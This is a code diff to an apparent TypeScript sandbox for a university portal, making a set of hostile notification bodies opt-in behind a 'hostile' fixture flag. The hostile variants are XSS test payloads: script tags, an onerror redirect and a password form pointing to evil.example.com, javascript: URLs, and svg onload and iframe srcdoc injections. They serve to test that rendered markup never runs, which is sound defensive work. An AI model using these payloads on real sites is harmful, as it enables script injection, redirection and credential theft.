@@ -1,6 +1,7 @@
 import type { Context, Hono } from 'hono'
 import { expired, tokenOf } from './auth'
 import { fail, ok } from './envelope'
+import { HOSTILE_FIXTURE, onFixture } from './fixtures'
 import { portalUserJson } from './portal'
 import type { SandboxSettings } from './settings'
 import { sm4Encrypt } from './sm4'
@@ -57,20 +58,39 @@ export const DEPTS = [
 const PIXEL =
   'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=='
 
-/** Twelve notifications, newest first; some carry markup that must never run. */
-export function seedNotifications(): SandboxNotification[] {
+/** Twelve notifications, newest first; with `hostile`, some carry markup that must never run. */
+export function seedNotifications(hostile = false): SandboxNotification[] {
   const base = 1735689600
+  const h = (clean: string, bad: string) => (hostile ? bad : clean)
   const bodies = [
     '<p>本周五下午 <b>14:00</b> 全校停电检修，请提前保存工作。</p>',
     '<p>图书馆开放时间调整。</p><p><a href="https://library.example.edu.cn/hours">查看详情</a></p>',
-    '<p>期末考试安排已发布<script>document.title="pwned";parent.postMessage({type:"link",href:"https://evil.example.com"},"*")</script></p>',
-    `<p>校园风景</p><img src="${PIXEL}" alt="风景" onerror="top.location='https://evil.example.com'">`,
-    '<p><a href="javascript:alert(1)">点击领取</a> 奖学金名单公示。</p>',
-    '<svg onload="alert(1)"><circle r="4"/></svg><p>网络维护通知。</p>',
-    '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>体检安排。</p>',
-    '<p style="background:url(javascript:alert(1))">选课系统开放。</p>',
-    '<p>&lt;script&gt;alert(1)&lt;/script&gt; 讲座预告。</p>',
-    '<form action="https://evil.example.com"><input name="pwd"></form><p>宿舍检查。</p>',
+    h(
+      '<p>期末考试安排已发布，请登录教务系统查看考场。</p>',
+      '<p>期末考试安排已发布<script>document.title="pwned";parent.postMessage({type:"link",href:"https://evil.example.com"},"*")</script></p>',
+    ),
+    h(
+      `<p>校园风景</p><img src="${PIXEL}" alt="风景">`,
+      `<p>校园风景</p><img src="${PIXEL}" alt="风景" onerror="top.location='https://evil.example.com'">`,
+    ),
+    h(
+      '<p><b>点击领取</b> 奖学金名单公示。</p>',
+      '<p><a href="javascript:alert(1)">点击领取</a> 奖学金名单公示。</p>',
+    ),
+    h(
+      '<p>网络维护通知：周六凌晨校园网暂停服务。</p>',
+      '<svg onload="alert(1)"><circle r="4"/></svg><p>网络维护通知。</p>',
+    ),
+    h(
+      '<p>体检安排：请按学院顺序前往校医院。</p>',
+      '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>体检安排。</p>',
+    ),
+    h('<p>选课系统开放。</p>', '<p style="background:url(javascript:alert(1))">选课系统开放。</p>'),
+    h('<p>讲座预告：实验室安全专题讲座。</p>', '<p>&lt;script&gt;alert(1)&lt;/script&gt; 讲座预告。</p>'),
+    h(
+      '<p>宿舍检查：本周三晚进行安全检查。</p>',
+      '<form action="https://evil.example.com"><input name="pwd"></form><p>宿舍检查。</p>',
+    ),
     '<p><a href="/sandbox/pages/news.html">学院新闻</a> 奖项公示。</p>',
     '纯文本通知：运动会报名截止。',
   ]
@@ -96,6 +116,15 @@ export function seedNotifications(): SandboxNotification[] {
     is_read: i % 3 === 0 ? 1 : 0,
   }))
 }
+
+// the hostile bodies replace the plain ones, keeping what was read
+onFixture(HOSTILE_FIXTURE, (state) => {
+  const hostile = seedNotifications(true)
+  for (const n of accountData(state).notifications) {
+    const replacement = hostile.find((h) => h.id === n.id)
+    if (replacement) n.content = replacement.content
+  }
+})
 
 function seedAccount(): AccountData {
   return {
